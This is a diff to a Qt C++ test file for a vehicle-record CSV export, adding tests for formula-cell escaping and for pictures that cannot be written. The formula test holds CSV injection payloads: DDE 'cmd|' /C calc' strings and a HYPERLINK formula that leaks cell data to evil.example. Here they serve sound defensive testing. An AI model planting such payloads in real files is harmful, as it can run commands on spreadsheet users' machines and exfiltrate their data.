@@ -1,5 +1,6 @@
 // The CSV export of the vehicle record pages over the stand-in: columns, order, the
-// picture folder and its names, quoting, and the failures.
+// picture folder and its names, quoting and formula cells, and the failures (pictures
+// that cannot be written included).
 #include <QDir>
 #include <QDirIterator>
 #include <QLabel>
@@ -57,6 +58,10 @@ private slots:
     void nothingMatches();
     void pictureNames();
     void quotedFields();
+    void formulaCells_data();
+    void formulaCells();
+    void picturesNotWritten_data();
+    void picturesNotWritten();
     void unopenableCsv();
     void failedPosition();
     void writeFailureKeepsOldFile();
@@ -258,6 +263,81 @@ void TstVehicleRecordExport::quotedFields()
     QVERIFY(!ReadFile(m_chosen).split('\n').at(0).contains('"'));
 }
 
+void TstVehicleRecordExport::formulaCells_data()
+{
+    QTest::addColumn<bool>("alarm");
+    QTest::newRow("alarm") << true;
+    QTest::newRow("passing") << false;
+}
+
+// Names a spreadsheet would run as formulas come out as text; the client's own texts and
+// numbers stay as they are.
+void TstVehicleRecordExport::formulaCells()
+{
+    QFETCH(bool, alarm);
+    std::vector<Row> rows = Rows(2, alarm ? kVehicleKindAlarm : kVehicleKindPassing, kNow);
+    rows[0].camera = QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0");
+    rows[0].plate = QStringLiteral("-2+3+cmd|' /C calc'!A0");
+    rows[1].camera = QStringLiteral("\t=1+1");
+    rows[1].plate = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")");
+    QVERIFY(ReplaceRecords(rows));
+    MakePage(alarm);
+    Export(m_chosen);
+    QCOMPARE(MessageText(), QStringLiteral("Export finished."));
+    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
+    QCOMPARE(lines.size(), 3);
+    QCOMPARE(lines[1][1], "'" + rows[0].plate);
+    QCOMPARE(lines[1][6], "'" + rows[0].camera);
+    QCOMPARE(lines[2][1], "'" + rows[1].plate);
+    QCOMPARE(lines[2][6], "'" + rows[1].camera);
+    QCOMPARE(lines[1][7], QStringLiteral("2026-03-31 09:59:59"));
+    QCOMPARE(lines[1][8], QStringLiteral("60km/h"));
+    QVERIFY(lines[1][0].startsWith(m_dir->filePath(QStringLiteral("Image/"))));
+}
+
+void TstVehicleRecordExport::picturesNotWritten_data()
+{
+    QTest::addColumn<bool>("fullDisk");
+    QTest::newRow("a file named Image") << false;
+    QTest::newRow("no room for a picture") << true;
+}
+
+// Records whose plate pictures cannot be written end the export with the batch result;
+// the CSV is kept with their cells empty and no picture is left behind.
+void TstVehicleRecordExport::picturesNotWritten()
+{
+    QFETCH(bool, fullDisk);
+    std::vector<Row> rows = Rows(3, kVehicleKindPassing, kNow);
+    rows[1].platePic = QByteArray();
+    rows[1].plateName = QByteArray();
+    for (Row* row : {&rows[0], &rows[2]})
+        row->platePic = PictureBytes(400, 300, "PNG", QColor(200, 10, 10)) + QByteArray(2000, 'x');
+    QVERIFY(ReplaceRecords(rows));
+    MakePage(false);
+    if (fullDisk) {
+        // Room for the CSV file but not for a picture.
+        FullDisk full(1500);
+        Export(m_chosen);
+    } else {
+        QFile image(m_dir->filePath(QStringLiteral("Image")));
+        QVERIFY(image.open(QIODevice::WriteOnly));
+        image.close();
+        Export(m_chosen);
+    }
+    m_notices->Settle(1);
+    QCOMPARE(m_notices->texts, QStringList{"Result: 1 succeeded, 2 failed."});
+    QCOMPARE(m_notices->types, QList<int>{0});
+    QVERIFY(MessageText().isEmpty());
+    const QList<QStringList> lines = ReadCsv(QString::fromLocal8Bit(ReadFile(m_chosen)));
+    QCOMPARE(lines.size(), 4);
+    for (int i = 1; i < 4; ++i) {
+        QCOMPARE(lines[i].size(), 9);
+        QCOMPARE(lines[i][0], QString());
+    }
+    const QStringList left = fullDisk ? QStringList{"records.csv"} : QStringList{"Image", "records.csv"};
+    QCOMPARE(FilesBelow(m_dir->path()), left);
+}
+
 void TstVehicleRecordExport::unopenableCsv()
 {
     QVERIFY(ReplaceRecords(Rows(2, kVehicleKindAlarm, kNow)));
@@ -309,8 +389,9 @@ void TstVehicleRecordExport::writeFailureKeepsOldFile()
     QCOMPARE(m_notices->texts, QStringList{TxtErrCode::GetInstance()->GetErrorText(6)});
     QVERIFY(MessageText().isEmpty());
     QCOMPARE(ReadFile(m_chosen), old);
-    // No temporary file left beside it.
-    QCOMPARE(QDir(m_dir->path()).entryList(QDir::Files), QStringList{"records.csv"});
+    // No temporary file left beside it, no picture of the failed export, nor its folder.
+    QCOMPARE(FilesBelow(m_dir->path()), QStringList{"records.csv"});
+    QVERIFY(!QFileInfo::exists(m_dir->filePath(QStringLiteral("Image"))));
 }
 
 void TstVehicleRecordExport::refusedCountAndCancel()
